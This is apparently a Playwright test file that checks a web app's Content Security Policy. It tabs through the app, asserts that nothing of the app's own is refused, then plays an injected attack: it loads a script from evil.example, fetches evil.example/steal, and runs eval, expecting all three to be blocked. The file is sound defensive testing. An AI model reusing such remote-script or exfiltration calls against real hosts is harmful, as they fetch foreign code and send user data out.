import { DEMO_ACCOUNT, demo, expect, idle, seedStore, test } from './fixtures';

test.use({ permissions: ['notifications'] });

test('the page runs under its security policy with nothing of its own refused, and the policy holds', async ({
  page,
}) => {
  await page.addInitScript(() => {
    const refused: string[] = [];
    (window as unknown as { __refused: string[] }).__refused = refused;
    document.addEventListener('securitypolicyviolation', (e) =>
      refused.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  await seedStore(page, { ...DEMO_ACCOUNT, session_antrian_group: '1', session_antrian_lokasi: '2' });
  await page.goto('/');
  await expect(page.getByRole('tab', { name: 'Beranda' })).toHaveAttribute('aria-selected', 'true');
  // the event service connects under the policy
  await expect.poll(async () => (await demo.connections()).admin, { timeout: 15_000 }).toBeGreaterThan(0);
  for (const label of ['Tiket', 'Inbox', 'Barcode', 'Akun', 'Beranda']) {
    await page.getByRole('tab', { name: label }).click();
    await idle(page);
  }
  await page.screenshot({ path: 'test-results/screens/csp-beranda.png' });
  const refused = () => page.evaluate(() => (window as unknown as { __refused: string[] }).__refused);
  expect(await refused()).toEqual([]);

  // what an injected script would try: another site's script, a connection elsewhere, eval
  const outcome = await page.evaluate(async () => {
    const script = await new Promise<string>((done) => {
      const s = document.createElement('script');
      s.src = 'https://evil.example/x.js';
      s.onload = () => done('loaded');
      s.onerror = () => done('blocked');
      document.head.append(s);
    });
    const connect = await fetch('https://evil.example/steal').then(
      () => 'sent',
      () => 'blocked',
    );
    let evaluated = 'blocked';
    try {
      // biome-ignore lint/security/noGlobalEval: the policy must refuse it
      eval('1');
      evaluated = 'ran';
    } catch {
      // refused by the policy
    }
    return { script, connect, evaluated };
  });
  expect(outcome).toEqual({ script: 'blocked', connect: 'blocked', evaluated: 'blocked' });
  expect((await refused()).map((r) => r.split(' ')[0]).sort()).toEqual([
    'connect-src',
    'script-src',
    'script-src-elem',
  ]);
});
